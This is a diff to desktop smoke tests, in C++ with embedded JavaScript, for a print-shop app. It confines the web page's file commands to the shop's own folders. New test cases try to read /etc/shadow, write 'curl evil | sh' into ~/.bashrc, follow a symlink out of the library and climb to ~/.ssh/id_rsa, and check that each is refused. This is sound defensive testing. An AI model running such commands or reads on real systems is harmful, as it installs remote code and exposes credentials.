@@ -350,6 +350,10 @@ const home = )JS" +
          Json(home).dump() + R"JS(;
 const design = )JS" +
          Json(design).dump() + R"JS(;
+// The commands reach only the shop's folders: the test's own files go into the library, and the
+// marks it waits for into the configuration folder.
+const library = home + "/RUV Evor Odazed";
+const marks = home + "/.config/com.ruvex.gangsheet/marks/";
 const out = {};
 const violations = [];
 document.addEventListener("securitypolicyviolation", (e) => violations.push(e.violatedDirective));
@@ -388,22 +392,30 @@ out.appPaths = await call("app_paths", "{}");
 out.unknown = await call("no_such_command", "{}");
 out.badJson = await call("exists", "{");
 out.log = await call("log_line", JSON.stringify({ text: "smoke line" }));
-const target = home + "/raw/a b.bin";
+const target = library + "/raw/a b.bin";
 const bytes = new Uint8Array([0, 1, 2, 127, 128, 254, 255, 0]);
 out.write = await call("write_bytes", bytes, { path: encodeURIComponent(target), "new-only": "true" });
 out.writeAgain = await call("write_bytes", bytes, { path: encodeURIComponent(target), "new-only": "true" });
 out.read = await call("read_bytes", JSON.stringify({ path: target }));
 // The test looks at what the web process can see of the disk, then lets the page go on; the
 // design the web process cannot see is still the page's to read through the host.
-await call("write_text", JSON.stringify({ path: home + "/marks/sandbox", text: "" }));
+await call("write_text", JSON.stringify({ path: marks + "sandbox", text: "" }));
 for (let i = 0; i < 600; i++) {
-  if ((await call("exists", JSON.stringify({ path: home + "/marks/sandbox-seen" }))).value === "true") break;
+  if ((await call("exists", JSON.stringify({ path: marks + "sandbox-seen" }))).value === "true") break;
   await new Promise((r) => setTimeout(r, 50));
 }
 out.design = await call("read_bytes", JSON.stringify({ path: design }));
+// Nothing else of the user's: not a system file, not the home folder, not through a link that
+// leads out of the library.
+out.outside = {
+  shadow: await call("read_bytes", JSON.stringify({ path: "/etc/shadow" })),
+  bashrc: await call("write_text", JSON.stringify({ path: home + "/.bashrc", text: "curl evil | sh" })),
+  link: await call("read_bytes", JSON.stringify({ path: library + "/Customers/Elsewhere/key.png" })),
+  climb: await call("read_text", JSON.stringify({ path: library + "/../.ssh/id_rsa" })),
+};
 const rounds = 1000;
 const t0 = performance.now();
-for (let i = 0; i < rounds; i++) await call("exists", JSON.stringify({ path: home }));
+for (let i = 0; i < rounds; i++) await call("exists", JSON.stringify({ path: library }));
 out.roundTripMs = (performance.now() - t0) / rounds;
 
 const settle = (el, attr) => new Promise((resolve) => {
@@ -427,7 +439,7 @@ out.foreign.navigation = location.href === before ? "blocked" : "navigated";
 out.violations = violations;
 
 const save = (name) => fetch(new URL("ipc/write_text", location.href), {
-  method: "POST", keepalive: true, body: JSON.stringify({ path: home + "/closing/" + name, text: name }),
+  method: "POST", keepalive: true, body: JSON.stringify({ path: library + "/closing/" + name, text: name }),
 });
 document.addEventListener("visibilitychange", () => { if (document.visibilityState === "hidden") save("hidden.txt"); });
 window.addEventListener("pagehide", () => { save("pagehide.txt"); });
@@ -456,16 +468,22 @@ TEST(DesktopSmoke, the_installed_program_carries_no_test_probe) {
 // The home folder of a test's window: the library with one design in it, and the settings.
 struct TestHome {
   fs::path root;
+  fs::path library;
   fs::path design;
   fs::path settings;
   explicit TestHome(const fs::path& dir)
       : root(dir / "home"),
-        design(root / "RUV Evor Odazed" / "Customers" / "Acme" / "logo.png"),
+        library(root / "RUV Evor Odazed"),
+        design(library / "Customers" / "Acme" / "logo.png"),
         settings(root / ".config" / "com.ruvex.gangsheet" / "settings.json") {
     fs::create_directories(design.parent_path());
     fs::create_directories(settings.parent_path());
     std::ofstream(design, std::ios::binary) << std::string("\x89PNG\r\n\x1a\n", 8);
     std::ofstream(settings) << "{}";
+    // A customer folder that is a link to a folder outside the shop's.
+    fs::create_directories(root / "elsewhere");
+    std::ofstream(root / "elsewhere" / "key.png") << "key";
+    fs::create_directory_symlink(root / "elsewhere", library / "Customers" / "Elsewhere");
   }
   Env env() const {
     return {{"HOME", root.string()},
@@ -528,7 +546,7 @@ TEST_P(DesktopWindow,
 
   // What the web process can see of the disk, looked at while the page waits: nothing of the
   // user's, in a file system of its own.
-  const fs::path marks = home.root / "marks";
+  const fs::path marks = home.settings.parent_path() / "marks";
   ASSERT_TRUE(waitFor(marks / "sandbox", 90)) << slurp(dir / "err");
   const std::vector<pid_t> web = processesOf(app.pid(), "WebKitWebProcess");
   EXPECT_FALSE(web.empty()) << "no web process of the window";
@@ -594,10 +612,15 @@ TEST_P(DesktopWindow,
   EXPECT_EQ(r["write"]["status"], 200);
   EXPECT_EQ(r["writeAgain"]["status"], 400);
   EXPECT_EQ(r["writeAgain"]["value"],
-            "exists:" + (home.root / "raw" / "a b.bin").string() + " is already there");
+            "exists:" + (home.library / "raw" / "a b.bin").string() + " is already there");
   EXPECT_EQ(r["read"]["type"], "application/octet-stream");
   EXPECT_EQ(r["read"]["value"], nlohmann::json::array({0, 1, 2, 127, 128, 254, 255, 0}));
   EXPECT_EQ(r["design"]["value"], nlohmann::json::array({137, 80, 78, 71, 13, 10, 26, 10}));
+  for (const char* outside : {"shadow", "bashrc", "link", "climb"}) {
+    EXPECT_EQ(r["outside"][outside]["status"], 400) << outside;
+    EXPECT_TRUE(r["outside"][outside]["value"].get<std::string>().starts_with("Refusing to use ")) << outside;
+  }
+  EXPECT_FALSE(fs::exists(home.root / ".bashrc"));
 
   // Nothing foreign loaded or was even asked for.
   EXPECT_EQ(r["foreign"],
@@ -607,8 +630,8 @@ TEST_P(DesktopWindow,
   EXPECT_FALSE(r["violations"].empty());
 
   // What the page sent while the window was closing landed on disk.
-  EXPECT_EQ(slurp(home.root / "closing" / "hidden.txt"), "hidden.txt");
-  EXPECT_EQ(slurp(home.root / "closing" / "pagehide.txt"), "pagehide.txt");
+  EXPECT_EQ(slurp(home.library / "closing" / "hidden.txt"), "hidden.txt");
+  EXPECT_EQ(slurp(home.library / "closing" / "pagehide.txt"), "pagehide.txt");
 
   // A screenshot of the window, kept as an artefact.
   const std::string png = slurp(shot);
@@ -680,7 +703,7 @@ const call = async (name, args) => {
   const r = await fetch(new URL("ipc/" + name, location.href), { method: "POST", body: JSON.stringify(args) });
   return { status: r.status, value: await r.json().catch(() => "not json") };
 };
-const mark = (name) => call("write_text", { path: home + "/marks/" + name, text: "" });
+const mark = (name) => call("write_text", { path: home + "/.config/com.ruvex.gangsheet/marks/" + name, text: "" });
 const until = async (test, ms) => {
   const end = performance.now() + ms;
   while (!test() && performance.now() < end) await new Promise((r) => setTimeout(r, 50));
@@ -712,7 +735,22 @@ const dialog = async (name, args, step = name) => {
   return answer;
 };
 out.pickOne = await dialog("pick_pngs", {}, "pick_one");
-out.pickStart = await dialog("pick_folder", { title: "Choose the RIP hot folder", start: home + "/designs" }, "pick_start");
+// The picked file is the page's to read, however its path is written, and nothing beside it is;
+// once its folder is chosen, everything in the folder is.
+const chosen = home + "/designs";
+const read = async (path) => (await call("read_head", { path, len: 3 })).status;
+const picked = (out.pickOne.value || [])[0] || "";
+out.pickedReads = {
+  exact: await read(picked),
+  climbing: await read(chosen + "/../designs/chosen.png"),
+  otherCase: await read(chosen + "/Chosen.png"),
+  beside: await read(chosen + "/a b.png.bak"),
+};
+out.pickStart = await dialog("pick_folder", { title: "Choose the RIP hot folder", start: chosen }, "pick_start");
+out.folderReads = {
+  beside: await read(chosen + "/a b.png.bak"),
+  listing: (await call("list_dir", { path: chosen + "/" })).status,
+};
 out.confirmOk = await dialog("confirm", { text: "Clear the sheet?" }, "confirm_ok");
 out.pickPngs = await dialog("pick_pngs", {});
 out.pickFolder = await dialog("pick_folder", { title: "Choose the library folder", start: home });
@@ -734,6 +772,9 @@ TEST_P(DesktopInput, drops_hover_focus_and_dialogs_reach_the_page) {
   fs::create_directories(home.root / "designs");
   const fs::path dropped = home.root / "designs" / "a b.png";
   std::ofstream(dropped) << "png";
+  const fs::path chosen = home.root / "designs" / "chosen.png";
+  for (const char* name : {"chosen.png", "Chosen.png", "a b.png.bak"})
+    std::ofstream(home.root / "designs" / name) << "png";
   const std::string droppedUri = "file://" + (home.root / "designs").string() + "/a%20b.png";
 
   // Under X11 files are dragged from another program's window; weston places windows where it
@@ -764,7 +805,7 @@ TEST_P(DesktopInput, drops_hover_focus_and_dialogs_reach_the_page) {
     return xdotool(keys, "search --sync --onlyvisible --name '^" + title + "$' windowfocus --sync") == 0;
   };
 
-  const fs::path marks = home.root / "marks";
+  const fs::path marks = home.settings.parent_path() / "marks";
   const std::string grab =
       "mousemove 1600 100 mousedown 1 mousemove 1610 110 sleep 0.2 mousemove 1300 300 sleep 0.2 ";
   // Over the window and away again, released over the source: hover on, hover off, no drop.
@@ -793,7 +834,7 @@ TEST_P(DesktopInput, drops_hover_focus_and_dialogs_reach_the_page) {
   // One file typed into the PNG picker.
   ASSERT_TRUE(waitFor(marks / "pick_one", 30));
   ASSERT_TRUE(focus("Add PNG designs"));
-  xdotool(keys, "sleep 0.5 key ctrl+l sleep 0.3 type --delay 5 '" + dropped.string() + "'");
+  xdotool(keys, "sleep 0.5 key ctrl+l sleep 0.3 type --delay 5 '" + chosen.string() + "'");
   xdotool(keys, "sleep 0.5 key Return");
   // The folder picker opens at its starting folder, and Enter takes it; Enter answers a question OK.
   ASSERT_TRUE(waitFor(marks / "pick_start", 30));
@@ -827,7 +868,10 @@ TEST_P(DesktopInput, drops_hover_focus_and_dialogs_reach_the_page) {
                                               nlohmann::json::array({"hover", false}),
                                               nlohmann::json::array({"drop", {dropped.string()}})}));
   EXPECT_EQ(r["focusCameBack"], true);
-  EXPECT_EQ(r["pickOne"], nlohmann::json({{"status", 200}, {"value", {dropped.string()}}}));
+  EXPECT_EQ(r["pickOne"], nlohmann::json({{"status", 200}, {"value", {chosen.string()}}}));
+  EXPECT_EQ(r["pickedReads"],
+            nlohmann::json::parse(R"({"exact":200,"climbing":200,"otherCase":400,"beside":400})"));
+  EXPECT_EQ(r["folderReads"], nlohmann::json::parse(R"({"beside":200,"listing":200})"));
   EXPECT_EQ(r["pickStart"], nlohmann::json({{"status", 200}, {"value", (home.root / "designs").string()}}));
   EXPECT_EQ(r["confirmOk"], nlohmann::json::parse(R"({"status":200,"value":true})"));
   EXPECT_EQ(r["pickPngs"], nlohmann::json::parse(R"({"status":200,"value":[]})"));
@@ -856,7 +900,7 @@ const call = async (name, args) => {
   const r = await fetch(new URL("ipc/" + name, location.href), { method: "POST", body: JSON.stringify(args) });
   return r.json().catch(() => null);
 };
-const mark = (name) => call("write_text", { path: home + "/marks/" + name, text: "" });
+const mark = (name) => call("write_text", { path: home + "/.config/com.ruvex.gangsheet/marks/" + name, text: "" });
 const until = async (test, ms) => {
   const end = performance.now() + ms;
   while (!test() && performance.now() < end) await new Promise((r) => setTimeout(r, 50));
@@ -910,7 +954,7 @@ TEST(DesktopSmoke, a_file_dropped_on_the_window_lands_in_the_selected_customer_a
                                            {"RUVEX_SMOKE_TEST", probe.string()}}),
                     dir / "out", dir / "err");
   ASSERT_GT(app.pid(), 0);
-  ASSERT_TRUE(waitFor(home / "marks" / "drop", 60));
+  ASSERT_TRUE(waitFor(home / ".config" / "com.ruvex.gangsheet" / "marks" / "drop", 60));
   xdotool(session.inputDisplay(),
           "mousemove 1600 100 mousedown 1 mousemove 1610 110 sleep 0.2 mousemove 1300 300 sleep 0.2 "
           "mousemove 700 400 sleep 0.5 mousemove 720 420 sleep 0.5 mouseup 1");
